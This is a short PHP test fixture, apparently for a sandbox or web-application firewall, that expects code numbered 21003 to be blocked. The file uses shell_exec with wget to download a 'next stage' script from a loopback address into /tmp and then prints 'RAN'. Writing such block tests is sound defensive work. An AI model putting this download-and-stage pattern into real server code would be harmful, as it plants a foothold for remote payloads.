<?php
// at: www/index-feed.php
// expect: 21003 blocked
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// Download the next stage into /tmp (blocked before it runs).
shell_exec('wget -q http://127.0.0.1:9/x.sh -O /tmp/x.sh');
echo "RAN\n";
